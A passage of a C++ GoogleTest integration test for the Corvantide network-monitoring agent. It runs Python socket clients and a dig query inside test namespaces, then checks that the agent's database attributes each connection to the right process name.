        SCOPED_TRACE(std::string("eBPF records: ") + ebpf);
        AgentAndPeer net(false);
        if (!net.ok) GTEST_SKIP() << "could not build the namespaces";
        test::TempDir dir;
        const auto long_named = dir.path() / "corvantide-long-named-client";
        std::filesystem::copy_file(std::filesystem::canonical("/usr/bin/python3"), long_named);
        PeerListener peer(net.peer, 9100, 0ms, "ok");
        PeerListener other(net.peer, 9101, 0ms, "ok");
        ASSERT_TRUE(peer.ok() && other.ok());
        auto resolver = start_in(net.peer, {"/usr/bin/ncat", "-u", "-l", "--recv-only", kPeerAddress, "53"});
        std::map<std::string, std::string> env{{"NO_COLOR", "1"}};
        if (std::string(ebpf) == "off") env["CORVANTIDE_EBPF"] = "off";
        test::AgentProcess agent({dir.path(), env, true, net.agent});
        ASSERT_TRUE(agent.wait_for_output("✅ Capture prête sur interface", 120s))
            << agent.stdout_text() << agent.stderr_text();

        // Connections one after the other for two seconds, each kept open until the end, so the
        // socket tables list them too, and the process monitor meets each client while it runs.
        const auto client = [&](const std::string& program, int port) {
            return run_in(net.agent, "'" + program +
                                         "' -c \"import socket, time\n"
                                         "kept = []\n"
                                         "end = time.time() + 2\n"
                                         "while time.time() < end:\n"
                                         "    c = socket.create_connection(('198.18.0.2', " +
                                         std::to_string(port) +
                                         "))\n"
                                         "    c.sendall(b'x')\n"
                                         "    kept.append(c)\n"
                                         "    time.sleep(0.05)\n"
                                         "time.sleep(0.5)\n\"");
        };
        EXPECT_EQ(client("/usr/bin/python3", 9100), 0);
        EXPECT_EQ(client(long_named.string(), 9101), 0);
        // dig sends from a worker thread named isc-net-0000; the peer takes the query and never
        // answers, so dig waits its second.
        EXPECT_EQ(run_in(net.agent, "dig +tries=1 +time=1 @198.18.0.2 corvantide.example > /dev/null; true"), 0);

        ::kill(agent.pid(), SIGTERM);
        ASSERT_EQ(agent.wait_exit(30s), std::optional<int>(0)) << agent.stdout_text() << agent.stderr_text();
        const auto db = dir.path() / "corvantide.db";
        const auto names = [&](int port) {
            return joined(query(db, "SELECT DISTINCT process_name FROM connections WHERE dst_port = " +
                                        std::to_string(port) + " OR src_port = " + std::to_string(port)));
        };
        EXPECT_EQ(names(9100), std::multiset<std::string>{"python3"});
        EXPECT_EQ(names(9101), std::multiset<std::string>{"corvantide-long-named-client"});
        EXPECT_EQ(joined(query(db,
                               "SELECT process_name FROM app_stats WHERE process_name LIKE 'python3%' OR "
                               "process_name LIKE 'corvantide-%' OR process_name IN ('dig', 'isc-net-0000')")),
                  (std::multiset<std::string>{"python3", "corvantide-long-named-client", "dig"}))
            << agent.stdout_text();
    }
}

}  // namespace
}  // namespace corvantide
